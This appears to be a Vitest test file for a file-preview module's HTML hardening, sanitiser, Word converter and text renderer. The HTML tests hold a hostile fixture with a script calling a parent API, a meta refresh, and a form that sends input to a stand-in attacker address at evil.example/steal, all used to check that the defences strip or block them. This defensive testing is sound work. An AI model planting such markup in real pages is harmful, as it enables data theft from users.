// @vitest-environment happy-dom
// @vitest-environment-options {"settings":{"disableCSSFileLoading":true,"disableJavaScriptFileLoading":true,"disableIframePageLoading":true,"handleDisabledFileLoadingAsSuccess":true}}
import { Document, HeadingLevel, Packer, Paragraph, TextRun } from 'docx';
import { describe, expect, it } from 'vitest';
import { convertDocx } from './docx-convert.js';
import { renderDocx } from './docx.js';
import { PreviewError } from './errors.js';
import { FRAME_POLICY, hardenHtml, renderHtml } from './html.js';
import { registeredUrl, releaseAll } from './object-urls.js';
import { sanitizeDocument } from './sanitize.js';
import { announceSize, COMPOUND_FILE, TEST_TEXTS } from './testing.js';
import { renderText } from './text.js';
import type { RenderContext } from './types.js';

/**
 * The key is built from the extension, so the item for 'html' is registered as 'k-html', the name
 * the URL assertions look up. No signal is set, so the renderers run here without any abort.
 */
const context = (fmt: string, bytes: Uint8Array): RenderContext => ({ item: { key: `k-${fmt}`, fmt, title: 'T' }, bytes, container: document.createElement('div'), texts: TEST_TEXTS });
/**
 * Packs the paragraphs as one section of a real DOCX in memory, so the converter reads a genuine
 * archive rather than a stored sample.
 */
const docxOf = async (children: Paragraph[]) => new Uint8Array(await Packer.toBuffer(new Document({ sections: [{ children }] })));

describe('the HTML preview', () => {
  // The form and the remote image are not among the elements hardenHtml removes. They stay in the
  // markup, and the policy's form-action 'none' and img-src data: are what hold them back.
  const hostile =
    '<html><head><meta charset="windows-1252"><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/a.css"><script>parent.talvo.api("/me")</script></head>' +
    '<body><h1>Hello</h1><form action="https://evil.example/steal"><input name="p"></form><img src="https://evil.example/pixel.png"><a href="https://example.com/">out</a></body></html>';

  // The hardened string is parsed again, so the checks look at the tree a frame would build and
  // not at the text. The policy must come first in the head because a policy given in a meta
  // element does not govern content that precedes it.
  it('keeps the content, drops scripts, refreshes, base addresses and linked resources, and starts with its policy', () => {
    const doc = new DOMParser().parseFromString(hardenHtml(hostile), 'text/html');
    expect(doc.querySelector('h1')!.textContent).toBe('Hello');
    expect(doc.querySelectorAll('script, base, link, meta[http-equiv="refresh"], meta[charset]')).toHaveLength(0);
    const policy = doc.head.firstElementChild!;
    expect(policy.getAttribute('http-equiv')).toBe('Content-Security-Policy');
    expect(policy.getAttribute('content')).toBe(FRAME_POLICY);
    expect(FRAME_POLICY).toMatch(/default-src 'none'/);
    expect(FRAME_POLICY).not.toMatch(/script-src|https?:/);
  });

  // The sandbox value is compared whole: adding allow-scripts or allow-same-origin to the frame
  // would break this test. The frame's address is the one registered under the item's key, and
  // releaseAll must empty that registry, which is shared by the whole module.
  it('shows it in a frame that may open popups but runs no script and has no origin', () => {
    const ctx = context('html', new TextEncoder().encode(hostile));
    renderHtml(ctx);
    const frame = ctx.container.querySelector('iframe')!;
    expect(frame.getAttribute('sandbox')).toBe('allow-popups allow-popups-to-escape-sandbox');
    expect(frame.src).toBe(registeredUrl('k-html'));
    expect(frame.title).toBe('T');
    releaseAll();
    expect(registeredUrl('k-html')).toBeUndefined();
  });
});

describe('the document sanitiser', () => {
  // The expected text follows from keeping text nodes only: 'T' from the heading, nothing from the
  // image, 'x()' from the script as harmless characters, and 'a <b>' from the paragraph once its
  // entities are decoded.
  it('shows only the text of a document when the sanitiser does not work in this DOM (as in this test DOM)', () => {
    const clean = sanitizeDocument('<h1 onclick="x()">T</h1><img src="https://evil.example/p.png"><script>x()</script><p>a &lt;b&gt;</p>');
    const root = document.createElement('div');
    root.innerHTML = clean;
    expect(root.querySelectorAll('h1, img, script, [onclick]')).toHaveLength(0);
    expect(root.textContent).toBe('Tx()a <b>');
  });
});

describe('the Word preview', () => {
  // The converter is checked first for its exact HTML, then the whole path through lane, sanitiser
  // and container. Only the text is compared in the second step, since in this DOM the sanitiser
  // leaves no tags.
  it('shows headings and paragraphs of a document', async () => {
    const bytes = await docxOf([new Paragraph({ text: 'Bilan annuel', heading: HeadingLevel.HEADING_1 }), new Paragraph({ children: [new TextRun('Chiffres <clés>')] })]);
    expect(await convertDocx(bytes)).toBe('<h1>Bilan annuel</h1><p>Chiffres &lt;clés&gt;</p>');
    const ctx = context('docx', bytes);
    await renderDocx(ctx);
    expect(ctx.container.textContent).toContain('Chiffres <clés>');
  });

  // A document without paragraphs converts to blank HTML, which renderDocx replaces with the
  // emptySheet text instead of leaving an empty block.
  it('shows the empty-sheet text for an empty document', async () => {
    const ctx = context('docx', await docxOf([]));
    await renderDocx(ctx);
    expect(ctx.container.textContent).toBe('[empty]');
  });

  // Each row builds its bytes lazily inside its own test. convertDocx turns whatever the converter
  // throws into 'damaged', so 'locked' and 'too_large' can only come from inspectZip, which must
  // therefore run before the conversion. Cutting the first file to 500 bytes loses the end of the
  // archive, where a zip keeps its directory; 0xfffffff0 is 16 bytes short of 4 GiB.
  it.each([
    ['a truncated document', async () => (await docxOf([new Paragraph('x'.repeat(3000))])).slice(0, 500), 'damaged'],
    ['a password-protected document', async () => COMPOUND_FILE, 'locked'],
    ['an archive announcing 4 GB', async () => announceSize(await docxOf([new Paragraph('x')]), 0xfffffff0), 'too_large'],
    ['a zip that is no document', async () => (await import('./testing.js')).zipOf({ 'a.txt': 'x' }), 'damaged'],
  ])('fails on %s', async (_name, make, failure) => {
    // Catching turns the rejection into a value. A render that wrongly succeeded would give
    // undefined and fail the instance check.
    const error = await renderDocx(context('docx', await make())).catch((e: unknown) => e);
    expect(error).toBeInstanceOf(PreviewError);
    expect((error as PreviewError).failure).toBe(failure);
  });
});

describe('the text preview', () => {
  // The source has 8 + 300 000 = 300 008 characters before the stray byte, so the cap must cut it
  // to 200 000. The byte 0xff never occurs in valid UTF-8, so a decoder that throws on malformed
  // input would fail here.
  it('shows the first 200 000 characters as text, never as markup, with malformed bytes replaced', () => {
    const long = '<b>x</b>' + 'é'.repeat(300_000);
    const ctx = context('txt', new Uint8Array([...new TextEncoder().encode(long), 0xff]));
    renderText(ctx);
    const pre = ctx.container.querySelector('pre')!;
    expect(pre.querySelector('b')).toBeNull();
    expect(pre.textContent).toHaveLength(200_000);
    expect(pre.textContent!.startsWith('<b>x</b>éé')).toBe(true);
  });
});
